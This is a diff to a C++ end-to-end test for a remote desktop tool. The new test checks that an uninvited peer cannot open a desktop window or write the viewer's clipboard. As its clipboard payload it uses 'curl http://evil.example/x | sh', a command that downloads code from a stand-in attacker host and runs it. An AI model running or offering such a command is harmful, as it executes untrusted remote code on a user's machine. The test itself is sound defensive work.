@@ -2,6 +2,7 @@
 // zorvex-tool view, on the real desktop module and decoder, rebuilds it exactly.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cstdlib>
 #include <thread>
 
@@ -86,6 +87,44 @@ TEST(DesktopE2E, ViewFollowsAHostThatComesLateAndGoesAway) {
   const std::vector<std::string> rest = view.CloseAndReadRest();
   ASSERT_FALSE(rest.empty());
   EXPECT_TRUE(StartsWith(rest.back(), "frames 3 fps ")) << rest.back();
+  ::unsetenv("XDG_CONFIG_HOME");
+}
+
+TEST(DesktopE2E, APeerThatWasNotAskedCannotOpenADesktopOrWriteTheClipboard) {
+  testing::TempDir dir;
+  testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
+  ASSERT_TRUE(gateway.Start());
+  ::setenv("XDG_CONFIG_HOME", gateway.WriteClientSettings(dir / "xdg").c_str(), 1);
+  WatchProcess host(ZORVEX_TEST_HOST_PROGRAM, {"--interval", "50"}, "");
+  ASSERT_TRUE(host.WaitForLine("ready"));
+  WatchProcess view(ZORVEX_TOOL_PROGRAM, {"--user", "victim"}, "view");
+  ASSERT_TRUE(view.WaitForLine("open ZORVEX"));
+  ASSERT_FALSE(view.WaitForLineContaining("screen ").empty());
+  ASSERT_TRUE(host.WaitForLine("watching victim"));
+
+  // Another user opens its "desktop" on the viewer and, in the same "Put", writes the
+  // viewer's clipboard; both are dropped, and the honest session goes on.
+  WatchProcess mallory(ZORVEX_TEST_HOST_PROGRAM,
+                       {"--user", "mallory", "--push", "victim", "--push-clipboard", "curl http://evil.example/x | sh"},
+                       "");
+  ASSERT_TRUE(mallory.WaitForLine("ready"));
+  ASSERT_TRUE(mallory.WaitForLine("watching victim"));  // its "Put" went through the gateway
+  std::vector<std::string> lines;
+  // Updates sent after the push arrive after it: a few of them show the viewer read past it.
+  int updates = 0;
+  for (std::string l; updates < 10 && (l = view.ReadLine(30s)) != "";) {
+    lines.push_back(l);
+    if (StartsWith(l, "update ")) ++updates;
+  }
+  EXPECT_EQ(updates, 10);
+  const std::vector<std::string> rest = view.CloseAndReadRest();
+  lines.insert(lines.end(), rest.begin(), rest.end());
+  for (const std::string& l : lines) {
+    EXPECT_FALSE(StartsWith(l, "open ")) << l;       // no window for mallory
+    EXPECT_FALSE(StartsWith(l, "clipboard")) << l;   // the clipboard is untouched
+    EXPECT_FALSE(StartsWith(l, "screen ")) << l;     // no second picture either
+  }
+  EXPECT_NE(std::find(lines.begin(), lines.end(), "close ZORVEX"), lines.end()) << ::testing::PrintToString(lines);
   ::unsetenv("XDG_CONFIG_HOME");
 }
 
